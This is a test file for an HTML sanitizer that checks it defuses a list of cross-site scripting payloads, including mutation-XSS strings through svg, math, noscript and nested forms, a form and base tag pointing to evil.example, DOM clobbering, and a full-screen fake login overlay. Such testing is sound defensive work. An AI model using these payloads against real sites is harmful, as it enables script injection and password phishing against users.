import { afterEach, describe, expect, it } from 'vitest';
import { sanitizeHtml } from './sanitize';

// In a real browser: the markup goes into the page as a screen puts it there (v-html), so that
// its parser, its styles and its layout have their say.
const rendered = (html: string) => {
  const el = document.createElement('div');
  el.innerHTML = sanitizeHtml(html);
  document.body.append(el);
  return el;
};

afterEach(() => {
  document.body.replaceChildren();
  delete (window as { hacked?: number }).hacked;
});

const ACTIVE = 'script, style, iframe, frame, object, embed, svg, math, img, video, audio, form, input, button, a, link, meta, base, template, noscript';
const ACTIVE_ATTRIBUTES = '[onclick], [onerror], [onload], [style], [href], [src], [srcdoc], [action], [formaction], [id], [name], [class]';

describe('sanitizeHtml', () => {
  it.each([
    ['a script', '<b>条件</b><script>window.hacked = 1</script>'],
    ['a script after the first element', 'x<p>条件</p><script>window.hacked = 1</script>'],
    ['an event attribute', '<i>a</i><b onclick="window.hacked = 1">条件</b>'],
    ['an image with onerror', '<p>条件</p><img src="x" onerror="window.hacked = 1">'],
    ['a script address', '<p>a</p><a href="javascript:window.hacked = 1">条件</a>'],
    ['an svg with its own script', '<p>条件</p><svg><script>window.hacked = 1</script><a href="javascript:1">x</a></svg>'],
    ['a frame', '<p>条件</p><iframe src="javascript:window.hacked = 1"></iframe>'],
    ['a frame with its own document', '<p>条件</p><iframe srcdoc="&lt;script&gt;parent.hacked = 1&lt;/script&gt;"></iframe>'],
    ['a style block and a style attribute', '<p style="background:url(javascript:1)">条件</p><style>*{}</style>'],
    ['markup hidden in a comment', '<p>条件</p><!-- <script>window.hacked = 1</script> -->'],
    ['a form that posts elsewhere', '<form action="https://evil.example/"><input name="password"><button formaction="javascript:1">条件</button></form>'],
    ['a base address and a refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/"><p>条件</p>'],
    ['names that clobber the page', '<p id="hall" name="common" class="hall-header">条件</p>'],
    // markup that a browser's parser rebuilds differently the second time it reads it
    ['an image inside a style in an svg', '<p>条件</p><svg><style><img src="x" onerror="window.hacked = 1"></style></svg>'],
    ['an image past a noscript', '<p>条件</p><noscript><p title="</noscript><img src=x onerror=window.hacked=1>"></noscript>'],
    ['an image smuggled through math and a table', '<p>条件</p><math><mtext><table><mglyph><style><img src=x onerror=window.hacked=1></style></mglyph></table></mtext></math>'],
    ['an image smuggled through nested forms', '<p>条件</p><form><math><mtext></form><form><mglyph><style></math><img src onerror=window.hacked=1>'],
  ])('leaves %s inert', async (_case, html) => {
    const el = rendered(html);
    expect(el.querySelector(ACTIVE)).toBeNull();
    expect(el.querySelector(ACTIVE_ATTRIBUTES)).toBeNull();
    expect(el.innerHTML).not.toMatch(/javascript:|hacked|<!--|evil/);
    expect(el.textContent).toContain('条件');
    // whatever loads or fires on its own has had a frame to do so
    await new Promise(requestAnimationFrame);
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });

  it.each([
    ['a style attribute', '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">假的登录框，请输入密码</div>'],
    ['a style block', '<style>div{position:fixed;inset:0;z-index:2147483647;background:#fff}</style><div>假的登录框，请输入密码</div>'],
    ['a style inside an svg', '<svg><style>div{position:fixed;inset:0}</style></svg><div>假的登录框，请输入密码</div>'],
  ])('lets no text cover the screen through %s', (_case, html) => {
    const el = rendered(html);
    const text = [...el.querySelectorAll('*')].find((e) => e.textContent === '假的登录框，请输入密码') ?? el;
    expect(getComputedStyle(text).position).not.toBe('fixed');
    expect(text.getBoundingClientRect().height).toBeLessThan(window.innerHeight / 2);
  });

  it('keeps simple formatting', () => {
    const el = rendered('前言<p>一、<b>身份证</b><font color="red" face="x">原件</font></p><ul><li>甲</li></ul><table><tbody><tr><td colspan="2">乙</td></tr></tbody></table>');
    expect(el.querySelector('b')?.textContent).toBe('身份证');
    expect(el.querySelector('font')?.getAttribute('color')).toBe('red');
    expect(el.querySelector('font')?.hasAttribute('face')).toBe(false);
    expect(el.querySelector('li')?.textContent).toBe('甲');
    expect(el.querySelector('td')?.getAttribute('colspan')).toBe('2');
  });

  it('keeps the words of an element it drops', () => {
    expect(rendered('<p>详见<a href="https://example.org/">办事指南</a></p>').textContent).toBe('详见办事指南');
  });

  it.each([null, undefined, ''])('gives the empty text for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('');
  });
});
